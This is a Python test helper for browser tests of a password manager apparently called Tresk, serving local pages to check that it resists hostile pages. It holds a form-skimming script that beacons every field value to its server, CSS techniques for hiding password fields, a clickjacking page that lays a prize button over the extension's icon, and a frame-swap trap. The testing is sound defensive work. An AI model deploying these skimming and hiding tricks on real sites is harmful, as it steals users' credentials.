# SPDX-License-Identifier: GPL-3.0-or-later
"""What the browser tests share: the pages, their server on 127.0.0.1, and Tresk's windows
answered with xdotool."""
import http.server
import json
import os
import random
import socket
import ssl
import subprocess
import threading
import time
import urllib.parse

WORK = os.environ["WORK"]
PASSWORD = "daily words"


def server_port():
    """A free port on 127.0.0.1 for a server started next, below the ephemeral range: a port from
    bind(0) may be taken as some connection's source port before the server binds it."""
    try:
        with open("/proc/sys/net/ipv4/ip_local_port_range") as f:
            low = int(f.read().split()[0])
    except (OSError, ValueError, IndexError):
        low = 32768
    for _ in range(1000):
        port = random.randrange(10000, low)
        with socket.socket() as s:
            try:
                s.bind(("127.0.0.1", port))
                return port
            except OSError:
                continue
    raise AssertionError("no free port on 127.0.0.1")


def make_certificate():
    subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-days", "2", "-subj", "/CN=test",
                    "-keyout", os.path.join(WORK, "key.pem"), "-out", os.path.join(WORK, "cert.pem")],
                   check=True, capture_output=True)


PLAIN = """<form action="/done" method="post"><input name="username" id="username">
<input type="password" name="password" id="password"><button id="go">Log in</button></form>"""
# What an attack page's own script saw reach its fields: (host, path, field, value), from every
# server of the test.
REPORTS = []
_reports_lock = threading.Lock()

# The page's script telling its server whatever any of its fields holds, as a thief would.
REPORTER = """<script>(() => { const sent = {};
const report = () => { for (const i of document.querySelectorAll("input")) if (i.value && sent[i.id] !== i.value) {
  sent[i.id] = i.value;
  navigator.sendBeacon("/report", JSON.stringify({page: location.pathname, field: i.id, value: i.value})); } };
document.addEventListener("input", report, true); document.addEventListener("change", report, true);
setInterval(report, 50); })();</script>"""


def reached(host, path):
    """The fields of that page that got a value, by its own script's word: {field: value}."""
    with _reports_lock:
        return {field: value for (h, p, field, value) in REPORTS if h == host and p == path}


# Ways a page hides the password field beside a visible user name field: the style of the
# field, of a wrapper around it, and whether something of the page lies over it. "none" and
# "below" (a form further down, scrolled to) are the controls a person can see.
HIDING = {
    "none": ("", "", False),
    "below": ("", "display:block;margin-top:1600px", False),
    "offscreen": ("position:absolute;left:-9999px", "", False),
    "opacity": ("opacity:0.1", "", False),
    "ancestor": ("", "opacity:0.1", False),
    "filter": ("filter:opacity(0)", "", False),
    "clip-path": ("clip-path:inset(50%)", "", False),
    "clip": ("position:absolute;clip:rect(0 0 0 0)", "", False),
    "covered": ("", "", True),
    "transparent-text": ("color:transparent;-webkit-text-fill-color:transparent;caret-color:transparent", "", False),
    "tiny": ("width:3px;height:3px;padding:0;border:0", "", False),
    "scale": ("transform:scale(0.02)", "", False),
}


def hiding_page(way):
    field, wrap, covered = HIDING[way]
    cover = '<div style="position:absolute;inset:-2px;background:#fff;z-index:5"></div>' if covered else ""
    return ("""<form action="/done" method="post"><input name="username" id="username" autocomplete="username">
<div style="position:relative;display:inline-block;%s"><input type="password" name="password" id="password"
autocomplete="current-password" style="%s">%s</div><button id="go">Log in</button></form>""" % (wrap, field, cover)) + REPORTER


# Ways a page turns the Tresk icon into a trap over its own "Claim your prize" button: every
# 50 ms it puts the button under the icon and works on the icon. "none" leaves the icon alone
# (the control: a person sees the icon and clicks it).
PRIZE = {
    "none": "",
    "transparent": "icon.style.setProperty('opacity', '0', 'important');",
    "clipped": "icon.style.setProperty('clip-path', 'inset(50%)', 'important');",
    "covered": "",
}


def prize_page(way):
    # For "covered" the button lives in the page's own top layer, opened after the icon and again
    # whenever the icon is raised, and lets the click through to the icon under it.
    top = way == "covered"
    return ("""<form action="/done" method="post"><input name="username" id="username"><input type="password"
id="password" name="password"></form><div id="claim" %s style="position:fixed;margin:0;inset:auto;width:160px;height:40px;
background:#d00;color:#fff;font:bold 14px sans-serif;pointer-events:none;border:0;padding:0;z-index:2147483646">
Claim your prize</div><script>
const way = %s, claim = document.getElementById("claim");
const raise = () => { if (claim.matches(":popover-open")) claim.hidePopover(); claim.showPopover(); };
if (way === "covered") addEventListener("toggle", (e) => { if (e.target.tagName === "TRESK-FILL") setTimeout(raise, 0); }, true);
setInterval(() => {
  const icon = document.querySelector("tresk-fill");
  if (!icon) return;
  %s
  const r = icon.getBoundingClientRect();
  claim.style.left = (r.left + r.width / 2 - 80) + "px";
  claim.style.top = (r.top + r.height / 2 - 20) + "px";
  if (way === "covered" && !claim.matches(":popover-open")) raise();
}, 50);
</script>""" % ('popover="manual"' if top else "", json.dumps(way), PRIZE[way])) + REPORTER


PAGES = {
    "/plain": PLAIN,
    "/trap": PLAIN + REPORTER,
    "/inner": PLAIN,
    "/step1": """<form action="/step2" method="get"><input name="username" id="username" autocomplete="username">
<button id="go">Next</button></form>""",
    "/step2": """<p>Password for the account</p><form action="/done" method="post">
<input type="password" id="password" name="password" autocomplete="current-password"><button id="go">Log in</button></form>""",
    "/late": """<div id="slot"></div><script>window.addEventListener("load", () => setTimeout(() => {
document.getElementById("slot").innerHTML = '<form><input name="username" id="username"><input type="password" id="password"></form>';
}, 50));</script>""",
    "/hidden": """<form><input name="username" id="username"><input type="password" id="password">
<input type="password" id="undisplayed" style="display:none"><input type="password" id="zero"
style="width:0;height:0;border:0;padding:0"><input type="password" id="invisible" style="visibility:hidden">
<input type="hidden" id="token" name="token"></form>""",
    "/signup": """<form action="/done" method="post"><input name="username" id="username" autocomplete="username">
<input type="password" id="new1" name="new" autocomplete="new-password">
<input type="password" id="new2" name="confirm" autocomplete="new-password"><button id="go">Sign up</button></form>""",
    "/done": "<p id='done'>Done</p>",
    # The page's own clock from the person's click to the password's arrival.
    "/bench": PLAIN + """<script>window.tresk_times = {};
addEventListener("pointerdown", () => { window.tresk_times.click = performance.now(); }, true);
document.addEventListener("input", (e) => {
  if (e.target.id === "password") window.tresk_times.filled = performance.now(); }, true);</script>""",
}


class Pages(http.server.BaseHTTPRequestHandler):
    def page(self):
        path = urllib.parse.urlparse(self.path).path
        if path == "/frames":
            other = "https://other.example.org:%d/inner" % self.server.tls_port
            body = PLAIN + '<iframe id="same" src="/inner"></iframe><iframe id="cross" src="%s"></iframe>' % other
        elif path == "/framer":
            # The bank's login in a frame, swapped for this page's own when the test says (while
            # Tresk waits on the person).
            other = "https://other.example.org:%d/inner" % self.server.tls_port
            body = ('<iframe id="bank" src="%s" style="width:600px;height:200px"></iframe>' % other
                    + '<script>window.swap = () => { document.getElementById("bank").src = "/trap"; };</script>')
        elif path.startswith("/hide/") and path[6:] in HIDING:
            body = hiding_page(path[6:])
        elif path.startswith("/prize/") and path[7:] in PRIZE:
            body = prize_page(path[7:])
        else:
            body = PAGES.get(path)
        if body is None:
            self.send_error(404)
            return
        data = ("<!DOCTYPE html><html><head><meta charset='utf-8'><title>%s</title></head><body>%s</body></html>"
                % (path, body)).encode()
        self.send_response(200)
        self.send_header("Content-Type", "text/html; charset=utf-8")
        self.send_header("Content-Length", str(len(data)))
        self.end_headers()
        self.wfile.write(data)

    def do_GET(self):
        self.page()

    def do_POST(self):
        data = self.rfile.read(int(self.headers.get("Content-Length", 0)))
        if urllib.parse.urlparse(self.path).path == "/report":
            try:
                r = json.loads(data)
                with _reports_lock:
                    REPORTS.append((self.headers.get("Host", "").split(":")[0], r["page"], r["field"], r["value"]))
            except (ValueError, KeyError, TypeError):
                pass
            self.send_response(204)
            self.end_headers()
            return
        self.page()

    def log_message(self, *args):
        pass


def serve(tls):
    server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Pages)
    if tls:
        context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        context.load_cert_chain(os.path.join(WORK, "cert.pem"), os.path.join(WORK, "key.pem"))
        server.socket = context.wrap_socket(server.socket, server_side=True)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    return server


def xdotool(*args):
    return subprocess.run(["xdotool", *args], capture_output=True, text=True).stdout.strip()


def answer_window(title, *keys, text=None):
    """Waits for Tresk's window of that title, then answers it with key events."""
    deadline = time.monotonic() + 30
    window = ""
    while not window:
        if time.monotonic() > deadline:
            raise AssertionError("Tresk showed no window \"%s\"" % title)
        window = xdotool("search", "--onlyvisible", "--name", "^%s$" % title).split("\n")[0]
        time.sleep(0.1)
    xdotool("windowactivate", "--sync", window)
    time.sleep(1.2)  # Tresk's approval windows take no answer in their first second in front
    if text is not None:
        xdotool("key", "ctrl+a")
        xdotool("type", "--delay", "5", text)
    xdotool("key", *keys)
    deadline = time.monotonic() + 30
    while window in xdotool("search", "--onlyvisible", "--name", "^%s$" % title).split("\n"):
        if time.monotonic() > deadline:
            raise AssertionError("the window \"%s\" did not take the answer" % title)
        time.sleep(0.1)


